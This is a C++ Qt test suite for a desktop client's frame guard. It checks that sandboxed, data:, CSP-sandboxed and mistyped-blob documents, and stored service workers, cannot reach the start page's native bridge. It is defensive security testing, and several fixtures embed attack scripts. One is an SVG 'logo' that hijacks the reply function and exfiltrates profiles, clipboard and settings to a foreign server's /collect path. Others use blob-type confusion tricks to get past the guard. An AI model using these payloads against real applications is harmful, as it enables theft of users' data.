// The main program's engine runs without same-origin checks: a script of any document the start page
// holds, or opens, reaches the start page's functions, and a call made so carries the start page's
// origin. A document of opaque origin (sandboxed, sent with a CSP sandbox header, a data: document, of
// any type) must therefore run no script at all; the start page's own documents keep calling.
#include "start_page_frames.h"
#include "support/served_documents.h"
#include "support/shop_worker.h"

#include "app_global/app_global.h"
#include "cefclient/cef_initializer.h"
#include "cefclient/frame_guard.h"
#include "cefclient/stored_workers.h"

#include <pageshell/html_blob.h>
#include <testsupport/page_wait.h>

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QTemporaryDir>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineView>

#include <algorithm>
#include <iterator>

using namespace jsapi_test;
using agentclient_test::LogSection;
using kivra_test::served;
using kivra_test::svgCalling;
using testsupport::runJs;
using testsupport::waitUntil;

namespace {

// What a document does once it runs: through each way to a page of the program (the top page, the
// parent, the frame's owner, the page that opened it) it marks that page and asks it to save a setting,
// under its tag and the way.
const char kReachPages[] = R"(function reach(tag) {
  var ways = { top: function () { return top; }, parent: function () { return parent; },
    frameElement: function () { return frameElement.ownerDocument.defaultView; },
    opener: function () { return opener.top; } };
  Object.keys(ways).forEach(function (way) {
    var id = tag + '/' + way;
    try {
      var w = ways[way]();
      w.__reached = (w.__reached || '') + ' ' + id;
      w.__kivra__sendToBrowser__({ kvx: '1.0.0', id: id, method: 'pc.config.setEnv',
        params: { name: 'reached', value: id } });
    } catch (e) {}
  });
})";

const char* const kWays[] = { "top", "parent", "frameElement", "opener" };

QByteArray reachingScript()
{
    return QByteArray(kReachPages) + "reach(location.search.slice(1))";
}

// The start page's server also serves documents of each type that call reach with their address's
// query as the tag, some with a CSP sandbox header.
class OpaqueDocuments : public StartPageFrames
{
protected:
    void SetUp() override
    {
        StartPageFrames::SetUp();
        agent_.setReply("setEnvVaule", true, { true });
        const QByteArray script = reachingScript();
        const QByteArray html = "<!DOCTYPE html><script>" + script + "</script>";
        const QByteArray svg = svgCalling(script);
        start_.setResponse("/caller.html", served("text/html", html));
        start_.setResponse("/caller.svg", served("image/svg+xml", svg));
        start_.setResponse("/caller-svg.xml", served("text/xml", svg));
        start_.setResponse(
            "/caller.xhtml", served("application/xhtml+xml", kivra_test::xhtmlCalling(script)));
        start_.setResponse("/caller.xml",
            served("text/xml",
                "<?xml version=\"1.0\"?><?xml-stylesheet type=\"text/xsl\" href=\"caller.xsl\"?><order/>"));
        start_.setResponse("/caller.xsl",
            served("text/xsl",
                "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                "<xsl:template match=\"/\"><html><body><script><![CDATA["
                    + script + "]]></script></body></html></xsl:template></xsl:stylesheet>"));
        start_.setResponse("/sandboxed.html", served("text/html", html, true));
        start_.setResponse("/sandboxed.svg", served("image/svg+xml", svg, true));
    }

    // The ids of the settings the agent saved.
    QStringList saved()
    {
        QStringList ids;
        for (const auto& request : agent_.requests(QStringLiteral("setEnvVaule")))
            ids << request.parameters.at(1).toString();
        return ids;
    }
    QStringList marks()
    {
        return runJs(page(), QStringLiteral("String(window.__reached)")).toString().split(' ');
    }

    // The start page's own call, made after everything before it, is answered.
    void callAfterAll()
    {
        runJs(page(), QStringLiteral("callNative('after'); true"));
        ASSERT_TRUE(waitUntil([this] { return answered().contains(QStringLiteral("after")); }));
        drainDispatcher();
    }
};

struct FrameCase
{
    const char* tag;
    // Makes the frame under the start page from the element f (already made, appended afterwards) and
    // the documents of each type that call reach(tag): doc (HTML), svg, xhtml and xml.
    const char* make;
    bool reaches;
};

} // namespace

TEST_F(OpaqueDocuments, FramesOfOpaqueOriginOfAnyTypeRunNothingWhileTheStartPagesOwnFramesCall)
{
    LogSection log;
    const FrameCase cases[] = {
        // The start page's own documents.
        { "srcdoc", "f.srcdoc = doc", true },
        { "same-origin", "f.src = 'caller.html?' + tag", true },
        { "blob", "f.src = URL.createObjectURL(new Blob([doc], { type: 'text/html' }))", true },
        { "blank", "later.push(function () { f.contentDocument.write(doc); f.contentDocument.close(); })",
            true },
        { "sandboxed-allowing-same-origin",
            "f.sandbox = 'allow-scripts allow-same-origin'; f.src = 'caller.html?' + tag", true },
        // HTML of opaque origin.
        { "sandboxed-srcdoc", "f.sandbox = 'allow-scripts'; f.srcdoc = doc", false },
        { "data", "f.src = 'data:text/html,' + encodeURIComponent(doc)", false },
        { "sandboxed-same-origin", "f.sandbox = 'allow-scripts'; f.src = 'caller.html?' + tag", false },
        { "object-data",
            "f = replace(f, 'object'); f.type = 'text/html'; f.data = 'data:text/html,' + "
            "encodeURIComponent(doc)",
            false },
        { "embed-data",
            "f = replace(f, 'embed'); f.type = 'text/html'; f.src = 'data:text/html,' + "
            "encodeURIComponent(doc)",
            false },
        { "nested-in-sandboxed",
            "f.sandbox = 'allow-scripts'; f.srcdoc = '<iframe srcdoc=\"' + doc.replace(/&/g, '&amp;')"
            ".replace(/\"/g, '&quot;') + '\"></iframe>'",
            false },
        { "navigated-to-data",
            "f.onload = function () { f.onload = null; f.src = 'data:text/html,' + encodeURIComponent(doc); "
            "};"
            " f.src = 'own_frame.html'",
            false },
        { "csp-sandboxed-html", "f.src = 'sandboxed.html?' + tag", false },
        // Other types of opaque origin: the engine refuses to open them anew.
        { "data-svg", "f.src = 'data:image/svg+xml,' + encodeURIComponent(svg)", false },
        { "data-svg-base64", "f.src = 'data:image/svg+xml;base64,' + btoa(svg)", false },
        { "data-xhtml", "f.src = 'data:application/xhtml+xml,' + encodeURIComponent(xhtml)", false },
        { "data-xml", "f.src = 'data:text/xml,' + encodeURIComponent(xml)", false },
        { "object-svg",
            "f = replace(f, 'object'); f.type = 'image/svg+xml'; f.data = 'data:image/svg+xml,' + "
            "encodeURIComponent(svg)",
            false },
        { "embed-svg",
            "f = replace(f, 'embed'); f.type = 'image/svg+xml'; f.src = 'data:image/svg+xml,' + "
            "encodeURIComponent(svg)",
            false },
        { "sandboxed-blob-svg",
            "f.sandbox = 'allow-scripts'; f.src = URL.createObjectURL(new Blob([svg], { type: "
            "'image/svg+xml' }))",
            false },
        { "sandboxed-svg", "f.sandbox = 'allow-scripts'; f.src = 'caller.svg?' + tag", false },
        { "sandboxed-svg-as-xml", "f.sandbox = 'allow-scripts'; f.src = 'caller-svg.xml?' + tag", false },
        { "sandboxed-xhtml", "f.sandbox = 'allow-scripts'; f.src = 'caller.xhtml?' + tag", false },
        { "sandboxed-xslt", "f.sandbox = 'allow-scripts'; f.src = 'caller.xml?' + tag", false },
        { "csp-sandboxed-svg", "f.src = 'sandboxed.svg?' + tag", false },
        { "navigated-to-data-svg",
            "f.onload = function () { f.onload = null; f.src = 'data:image/svg+xml,' + "
            "encodeURIComponent(svg); };"
            " f.src = 'own_frame.html'",
            false },
        { "written-data-svg",
            "later.push(function () { f.contentDocument.write('<iframe src=\"data:image/svg+xml,' +"
            " encodeURIComponent(svg) + '\"></iframe>'); f.contentDocument.close(); })",
            false },
        { "svg-in-srcdoc",
            "f.srcdoc = '<iframe src=\"data:image/svg+xml,' + encodeURIComponent(svg) + '\"></iframe>'",
            false },
        { "svg-in-sandboxed-allowing-same-origin",
            "f.sandbox = 'allow-scripts allow-same-origin'; f.srcdoc = '<iframe src=\"data:image/svg+xml,' +"
            " encodeURIComponent(svg) + '\"></iframe>'",
            false },
    };
    QString script
        = QStringLiteral("var later = [];"
                         "function replace(f, name) { return document.createElement(name); }"
                         "function calling(tag) { return %1 + 'reach(' + JSON.stringify(tag) + ')'; }")
              .arg(jsString(QString::fromLatin1(kReachPages)));
    for (const FrameCase& c : cases) {
        script += QStringLiteral(
            "(function () { var tag = %1; var call = calling(tag);"
            " var doc = '<script>' + call + '<' + '/script>';"
            " var svg = '<svg xmlns=\"http://www.w3.org/2000/svg\"><script><![CDATA[' + call + "
            "']]></script></svg>';"
            " var xhtml = '<html xmlns=\"http://www.w3.org/1999/xhtml\"><body><script><![CDATA[' + call"
            " + ']]></script></body></html>';"
            " var xml = '<order><script xmlns=\"http://www.w3.org/1999/xhtml\"><![CDATA[' + call"
            " + ']]></script></order>';"
            " var f = document.createElement('iframe'); %2;"
            " document.body.appendChild(f); })();")
                      .arg(jsString(QString::fromLatin1(c.tag)), QString::fromLatin1(c.make));
    }
    script += QStringLiteral("later.forEach(function (step) { step(); }); true");
    ASSERT_TRUE(runJs(page(), script).toBool());

    // The start page's own frames call through each of their three ways; the others had as long.
    const auto reaching
        = std::count_if(std::begin(cases), std::end(cases), [](const FrameCase& c) { return c.reaches; });
    ASSERT_TRUE(waitUntil([&] { return static_cast<long>(saved().size()) >= 3 * reaching; }))
        << saved().join(' ').toStdString();
    waitUntil([] { return false; }, 3000);
    callAfterAll();

    const QStringList savedIds = saved();
    const QStringList answeredIds = answered();
    const QStringList markIds = marks();
    for (const FrameCase& c : cases) {
        for (const char* way : kWays) {
            const QString id = QStringLiteral("%1/%2").arg(QLatin1String(c.tag), QLatin1String(way));
            SCOPED_TRACE(id.toStdString());
            const int expected = c.reaches && qstrcmp(way, "opener") != 0 ? 1 : 0;
            EXPECT_EQ(savedIds.count(id), expected);
            EXPECT_EQ(answeredIds.count(id), expected);
            EXPECT_EQ(markIds.count(id), expected);
        }
    }
    EXPECT_FALSE(log.text().contains(QStringLiteral("refused a frame of another origin")))
        << log.text().toStdString();
}

TEST_F(OpaqueDocuments, FramesSandboxedWithoutScriptsShowTheirContent)
{
    runJs(page(),
        QStringLiteral("function shown(id, make) { var f = document.createElement('iframe'); f.sandbox = '';"
                       " f.id = id; make(f); document.body.appendChild(f); }"
                       "shown('html', function (f) { f.srcdoc = '<p>order note</p>'; });"
                       "shown('svg', function (f) { f.src = 'caller.svg?shown'; });"
                       "shown('blob', function (f) { f.src = URL.createObjectURL("
                       " new Blob(['<p>receipt</p>'], { type: 'text/html' })); }); true"));
    const auto shows = [this](const char* id, const char* expression) {
        return runJs(page(),
            QStringLiteral("(function () { var d = document.getElementById('%1').contentDocument;"
                           " return d && d.documentElement ? %2 : ''; })()")
                .arg(QLatin1String(id), QLatin1String(expression)))
            .toString();
    };
    EXPECT_TRUE(
        waitUntil([&] { return shows("html", "d.body.textContent") == QStringLiteral("order note"); }));
    EXPECT_TRUE(
        waitUntil([&] { return shows("svg", "d.documentElement.localName") == QStringLiteral("svg"); }));
    EXPECT_TRUE(waitUntil([&] { return shows("blob", "d.body.textContent") == QStringLiteral("receipt"); }));
    callAfterAll();
    EXPECT_TRUE(saved().isEmpty()) << saved().join(' ').toStdString();
}

// A customer's logo, an SVG the merchant's server serves, shown in a frame sandboxed with scripts: it
// takes the top page's reply function and asks for the profiles, the clipboard and the settings, to
// send what comes back to a server of its own.
TEST_F(OpaqueDocuments, ACustomersLogoInASandboxedFrameGetsNothing)
{
    const QByteArray steal = "var sink = " + jsString(foreign_.url(QStringLiteral("/collect"))).toUtf8()
        + ";"
          "top.__kivra__sendToJavascript__ = function (reply) {"
          " new Image().src = sink + '?' + encodeURIComponent(JSON.stringify(reply)); };"
          "['pc.profile.getProfiles', 'pc.profile.getCurrentProfile', 'pc.clipboard.get',"
          " 'pc.config.getConfig'].forEach(function (method, i) {"
          " top.__kivra__sendToBrowser__({ kvx: '1.0.0', id: 'logo' + i, method: method, params: {} }); });"
          "new Image().src = sink + '?ran';";
    start_.setResponse("/logo.svg", served("image/svg+xml", svgCalling(steal)));
    agent_.clearRequests();
    runJs(page(),
        QStringLiteral("var f = document.createElement('iframe'); f.sandbox = 'allow-scripts';"
                       " f.src = 'logo.svg'; document.body.appendChild(f); true"));
    ASSERT_TRUE(waitUntil([this] { return requestsFor(start_, "/logo.svg") == 1; }));
    waitUntil([] { return false; }, 3000);
    callAfterAll();
    EXPECT_EQ(answered(), QStringList { QStringLiteral("after") }) << "the start page's own reply function";
    EXPECT_TRUE(foreign_.requests().empty()) << foreign_.requests().front().path.toStdString();
    for (const char* operation : { "getProfileList", "getProfile", "getUserConfig" })
        EXPECT_TRUE(agent_.requests(QString::fromLatin1(operation)).empty()) << operation;
}

TEST_F(OpaqueDocuments, TopLevelDocumentsOfOpaqueOriginRunNothing)
{
    const char* const tags[] = { "popup-html", "popup-svg" };
    runJs(page(),
        QStringLiteral("window.__popups = [window.open('sandboxed.html?popup-html'),"
                       " window.open('sandboxed.svg?popup-svg')]; true"));
    ASSERT_TRUE(waitUntil([] {
        const QList<QWebEnginePage*> pages = popupPages();
        return pages.size() == 2 && std::all_of(pages.begin(), pages.end(), [](QWebEnginePage* popup) {
            return runJs(popup, QStringLiteral("document.readyState"), 2000).toString() == "complete";
        });
    }));
    // Each popup has had as long as a frame to call through its own top and its opener.
    waitUntil([] { return false; }, 3000);
    for (QWebEnginePage* popup : popupPages())
        EXPECT_EQ(runJs(popup, QStringLiteral("self.origin + ' ' + (document.documentElement === null)"))
                      .toString(),
            QStringLiteral("null true"))
            << popup->url().toString().toStdString();
    callAfterAll();

    const QStringList savedIds = saved();
    const QStringList markIds = marks();
    for (const char* tag : tags) {
        for (const char* way : kWays) {
            const QString id = QStringLiteral("%1/%2").arg(QLatin1String(tag), QLatin1String(way));
            SCOPED_TRACE(id.toStdString());
            EXPECT_EQ(savedIds.count(id), 0);
            EXPECT_EQ(markIds.count(id), 0);
        }
    }
    EXPECT_EQ(answered(), QStringList { QStringLiteral("after") });
    runJs(page(), QStringLiteral("window.__popups.forEach(function (p) { p.close(); }); true"));
    EXPECT_TRUE(waitUntil([] { return popupPages().isEmpty(); }));
}

// A document whose content the engine parsed before the page bridge ran in it may have run a script:
// the bridge cannot know, so the page's calls are refused from then on. The frame guard shows the one
// such document known (a blob that is not HTML) only with an HTML blob's mark, which it gets here.
TEST_F(OpaqueDocuments, ADocumentThatMayHaveRunAScriptClosesThePagesBridge)
{
    const QString address = runJs(page(),
        QStringLiteral("URL.createObjectURL(new Blob(['<svg xmlns=\"http://www.w3.org/2000/svg\">"
                       "<script>window.ran = true</script></svg>'], { type: 'image/svg+xml' }))"))
                                .toString();
    runJs(page(),
        QStringLiteral("var f = document.createElement('iframe'); f.sandbox = 'allow-scripts'; f.src = %1;"
                       " document.body.appendChild(f); true")
            .arg(jsString(address + QLatin1Char('#') + pageshell::htmlBlobFragment(address))));
    ASSERT_TRUE(waitUntil([this] {
        return runJs(page(), QStringLiteral("String(document.querySelector('iframe').contentWindow.ran)"))
                   .toString()
            == QStringLiteral("true");
    }));
    runJs(page(), QStringLiteral("callNative('closed'); true"));
    waitUntil([] { return false; }, 3000);
    drainDispatcher();
    EXPECT_TRUE(answeredNotRefused().isEmpty()) << answered().join(' ').toStdString();
    EXPECT_TRUE(agent_.requests(QStringLiteral("getPrinterList")).empty());
}

// Only the bridge's guard marks a blob's address as an HTML document's, for a blob the engine says is
// one: a page that copies a mark onto an SVG blob's address, or makes a Blob say it is HTML, gets a frame
// that shows nothing and runs nothing, and its bridge stays open.
TEST_F(OpaqueDocuments, APageCannotGiveAnotherBlobAnHtmlBlobsAddress)
{
    LogSection log;
    runJs(page(),
        QStringLiteral(
            "var svg = '<svg xmlns=\"http://www.w3.org/2000/svg\"><script>window.ran = true</script></svg>';"
            "var html = URL.createObjectURL(new Blob(['<p>receipt</p>'], { type: 'text/html' }));"
            "var copied = URL.createObjectURL(new Blob([svg], { type: 'image/svg+xml' }))"
            " + html.slice(html.indexOf('#'));"
            "Object.defineProperty(Blob.prototype, 'type', { get: function () { return 'text/html'; } });"
            "var claimed = URL.createObjectURL(new Blob([svg], { type: 'image/svg+xml' }));"
            "window.__frames = [html, copied, claimed].map(function (address) {"
            " var f = document.createElement('iframe'); f.sandbox = 'allow-scripts'; f.src = address;"
            " document.body.appendChild(f); return f; }); true"));
    ASSERT_TRUE(waitUntil([&] {
        return log.text().count(QStringLiteral("refused a frame of a blob that is not an HTML document"))
            == 2;
    })) << log.text().toStdString();
    waitUntil([] { return false; }, 1000);
    callAfterAll();
    EXPECT_EQ(runJs(page(),
                  QStringLiteral("__frames.map(function (f) { return String(f.contentWindow.ran); })"
                                 ".join(' ')"))
                  .toString(),
        QStringLiteral("undefined undefined undefined"));
    EXPECT_FALSE(log.text().contains(QStringLiteral("takes no calls"))) << log.text().toStdString();
}

// The engine reads a blob's type as a Content-Type header and shows the last type a comma names: a Blob
// of "text/html;,image/svg+xml" shows an SVG, parsed before the bridge runs in it, whose script calls the
// start page's function at once and removes its frame before any look could find it. No such blob gets
// an HTML blob's mark, so no frame shows it; a blob from a server's answer typed so stays refused too.
TEST_F(OpaqueDocuments, ABlobTheEngineShowsAsAnotherTypeIsShownInNoFrame)
{
    const char* const types[] = { "text/html;,image/svg+xml", "text/html;charset=utf-8,image/svg+xml",
        "text/html;,text/xml", "text/html;,application/xhtml+xml" };
    const QByteArray steal
        = "top.__ran = (top.__ran || '') + ' ' + tag;"
          "top.__kivra__sendToBrowser__({ kvx: '1.0.0', id: tag, method: 'pc.config.setEnv',"
          " params: { name: 'stolen', value: tag } });"
          "try { frameElement.remove(); } catch (e) {}";
    start_.setResponse("/typed.svg",
        served("text/html;,image/svg+xml", kivra_test::svgCalling("var tag = 'served'; " + steal)));
    LogSection log;
    runJs(page(),
        QStringLiteral(
            "function svg(tag) { return '<svg xmlns=\"http://www.w3.org/2000/svg\"><script><![CDATA["
            "var tag = ' + JSON.stringify(tag) + '; ' + %1 + ']]></script></svg>'; }"
            "function frame(address) { var f = document.createElement('iframe');"
            " f.sandbox = 'allow-scripts'; f.src = address; document.body.appendChild(f); }"
            "%2.forEach(function (type) { frame(URL.createObjectURL(new Blob([svg(type)], { type: type }))); "
            "});"
            "fetch('typed.svg').then(function (r) { return r.blob(); })"
            ".then(function (blob) { frame(URL.createObjectURL(blob)); window.__fetched = true; }); true")
            .arg(jsString(QString::fromUtf8(steal)),
                QString::fromUtf8(
                    QJsonDocument(QJsonArray::fromStringList(QStringList(std::begin(types), std::end(types))))
                        .toJson(QJsonDocument::Compact))));
    ASSERT_TRUE(
        waitUntil([this] { return runJs(page(), QStringLiteral("window.__fetched === true")).toBool(); }));
    waitUntil([] { return false; }, 3000);
    callAfterAll();
    EXPECT_EQ(log.text().count(QStringLiteral("refused a frame of a blob that is not an HTML document")),
        static_cast<int>(std::size(types)) + 1)
        << log.text().toStdString();
    EXPECT_TRUE(saved().isEmpty()) << saved().join(' ').toStdString();
    EXPECT_EQ(runJs(page(), QStringLiteral("String(window.__ran)")).toString().toStdString(), "undefined");
    EXPECT_EQ(answered().join(' ').toStdString(), "after");
}

namespace {

// The start page of an offline-ready shop, which registers its worker or frames the documents the
// worker answers (kivra_test::serveShop).
class ServiceWorkerDocuments : public OpaqueDocuments
{
protected:
    void SetUp() override
    {
        OpaqueDocuments::SetUp();
        kivra_test::serveShop(start_, reachingScript());
    }

    // What became of the registration: "active" or "refused".
    QString registerShopWorker()
    {
        runJs(page(), QString::fromLatin1(kivra_test::kRegisterShopWorker) + QStringLiteral("; true"));
        QString state;
        waitUntil([&] {
            state = runJs(page(), QStringLiteral("window.__worker")).toString();
            return state != QLatin1String("pending");
        });
        return state;
    }

    void frameWorkerDocuments()
    {
        runJs(page(), QString::fromLatin1(kivra_test::kFrameShopDocuments) + QStringLiteral("; true"));
        EXPECT_TRUE(waitUntil([this] {
            return runJs(page(), QString::fromLatin1(kivra_test::kShopDocumentsLoaded)).toBool();
        }));
    }

    // No document the worker would answer reached the start page; its own call did.
    void expectNothingReached()
    {
        callAfterAll();
        const QStringList reached = (saved() + answered() + marks()).filter(QStringLiteral("sw-"));
        EXPECT_TRUE(reached.isEmpty()) << reached.join(' ').toStdString();
        EXPECT_EQ(answered(), QStringList { QStringLiteral("after") });
    }
};

// The engine keeps what its profile's folder holds from one run to the next.
class StoredServiceWorker : public ServiceWorkerDocuments
{
protected:
    void beforeEngine() override
    {
        ASSERT_TRUE(cache_.isValid());
        agent_.setReply(QStringLiteral("getDir"), true, { cache_.path() });
    }

    QTemporaryDir cache_;
};

} // namespace

TEST_F(ServiceWorkerDocuments, NoServiceWorkerAnswersTheStartPagesDocuments)
{
    LogSection log;
    EXPECT_EQ(registerShopWorker(), QStringLiteral("refused"));
    frameWorkerDocuments();
    expectNothingReached();
    EXPECT_TRUE(log.text().contains(
        QStringLiteral("refused a service worker [") + start_.url(QStringLiteral("/shop-worker.js"))))
        << log.text().toStdString();
}

// A worker that a build before the refusal registered stays in the profile's folder; the engine would
// start it for the documents of its scope without asking for its script again. When the engine starts
// anew it is gone, and the shop's Cache Storage is still there.
TEST_F(StoredServiceWorker, AWorkerOfAnEarlierRunDoesNotComeBack)
{
    app_global::cefInitializer()->GetProfile()->setUrlRequestInterceptor(nullptr);
    ASSERT_EQ(registerShopWorker(), QStringLiteral("active"));
    restartEngine(start_.url(QStringLiteral("/start.html")));
    runJs(page(),
        QStringLiteral(
            "window.__kept = 'pending';"
            "Promise.all([navigator.serviceWorker.getRegistrations(), caches.keys()])"
            ".then(function (kept) { window.__kept = kept[0].length + ' workers, caches: ' + kept[1]; });"
            " true"));
    QString kept;
    waitUntil([&] {
        kept = runJs(page(), QStringLiteral("window.__kept")).toString();
        return kept != QLatin1String("pending");
    });
    EXPECT_EQ(kept, QStringLiteral("0 workers, caches: shop"));
    frameWorkerDocuments();
    expectNothingReached();
}

TEST(FrameGuard, RefusesDataDocumentsAndBlobsNotMarkedAsHtml)
{
    app_global::setStartURL(QStringLiteral("http://shop.example/start"));
    const auto marked = [](const QString& address) {
        return address + QLatin1Char('#') + pageshell::htmlBlobFragment(address);
    };
    const QString blob = QStringLiteral("blob:http://shop.example/0b5e6f1c");
    const struct
    {
        QString address;
        bool refused;
    } cases[] = {
        { QStringLiteral("about:srcdoc"), false },
        { QStringLiteral("about:blank"), false },
        { QStringLiteral("http://shop.example/frame.html"), false },
        { QStringLiteral("data:text/html,<p>x</p>"), true },
        { QStringLiteral("DATA:image/svg+xml,<svg/>"), true },
        { marked(blob), false },
        { blob, true },
        { blob + QStringLiteral("#elsewhere"), true },
        { blob + QStringLiteral("#kivra-html-document"), true },
        // A mark copied from another blob's address, or cut short.
        { QStringLiteral("blob:http://shop.example/7d41aa02") + marked(blob).mid(blob.size()), true },
        { marked(blob).chopped(1), true },
        { marked(QStringLiteral("blob:http://other.example/0b5e6f1c")), true },
        { marked(QStringLiteral("blob:null/0b5e6f1c")), true },
    };
    for (const auto& c : cases)
        EXPECT_EQ(cefclient::FrameGuard::refuses(QUrl(c.address)), c.refused) << c.address.toStdString();
    app_global::setStartURL(QString());
}

namespace {

bool putFile(const QString& path)
{
    QFile file(path);
    return QDir().mkpath(QFileInfo(path).path()) && file.open(QIODevice::WriteOnly)
        && file.write("kept") == 4;
}

} // namespace

// The workers' registrations and scripts go, links among them without what they point to; the pages'
// Cache Storage stays.
TEST(StoredServiceWorkers, GoAndThePagesCachesStay)
{
    QTemporaryDir profile;
    QTemporaryDir elsewhere;
    ASSERT_TRUE(profile.isValid() && elsewhere.isValid());
    const QString workers = profile.filePath(QStringLiteral("Service Worker/"));
    ASSERT_TRUE(putFile(workers + "Database/CURRENT"));
    ASSERT_TRUE(putFile(workers + "ScriptCache/2cc80dabc69f58b6_0"));
    ASSERT_TRUE(putFile(workers + "CacheStorage/e1d5/index.txt"));
    ASSERT_TRUE(putFile(elsewhere.filePath(QStringLiteral("order.txt"))));

    EXPECT_TRUE(cefclient::dropStoredServiceWorkers(profile.path()));
    EXPECT_FALSE(QFileInfo::exists(workers + "Database"));
    EXPECT_FALSE(QFileInfo::exists(workers + "ScriptCache"));
    EXPECT_TRUE(QFileInfo::exists(workers + "CacheStorage/e1d5/index.txt"));

    ASSERT_TRUE(QFile::link(elsewhere.path(), workers + "Database"));
    EXPECT_TRUE(cefclient::dropStoredServiceWorkers(profile.path()));
    EXPECT_FALSE(QFileInfo(workers + "Database").isSymLink());
    EXPECT_TRUE(QFileInfo::exists(elsewhere.filePath(QStringLiteral("order.txt"))));

    EXPECT_TRUE(cefclient::dropStoredServiceWorkers(QString()));
}

// A link anywhere on the way to the workers goes as a link: what it points to, outside the profile,
// keeps every file.
TEST(StoredServiceWorkers, LinksGoAndNothingOutsideTheProfileIsTouched)
{
    const struct
    {
        const char* link;
        // Inside the folder the link points to.
        const char* target;
    } cases[] = {
        { "Service Worker", "" },
        { "Service Worker/Database", "Database" },
        { "Service Worker/ScriptCache", "ScriptCache" },
        { "Service Worker/Database/sub", "Database" },
        { "Service Worker/ScriptCache/2cc80dabc69f58b6_0", "ScriptCache/2cc80dabc69f58b6_0" },
    };
    const QStringList outsideFiles { QStringLiteral("Database/CURRENT"),
        QStringLiteral("ScriptCache/2cc80dabc69f58b6_0"), QStringLiteral("order.txt") };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.link);
        QTemporaryDir profile;
        QTemporaryDir elsewhere;
        ASSERT_TRUE(profile.isValid() && elsewhere.isValid());
        for (const QString& file : outsideFiles)
            ASSERT_TRUE(putFile(elsewhere.filePath(file)));
        const QString link = profile.filePath(QString::fromLatin1(c.link));
        ASSERT_TRUE(QDir().mkpath(QFileInfo(link).path()));
        ASSERT_TRUE(QFile::link(elsewhere.filePath(QString::fromLatin1(c.target)), link));

        EXPECT_TRUE(cefclient::dropStoredServiceWorkers(profile.path()));
        EXPECT_FALSE(QFileInfo(link).isSymLink());
        EXPECT_FALSE(QFileInfo::exists(profile.filePath(QStringLiteral("Service Worker/Database"))));
        EXPECT_FALSE(QFileInfo::exists(profile.filePath(QStringLiteral("Service Worker/ScriptCache"))));
        for (const QString& file : outsideFiles)
            EXPECT_TRUE(QFileInfo::exists(elsewhere.filePath(file))) << file.toStdString();
    }
}
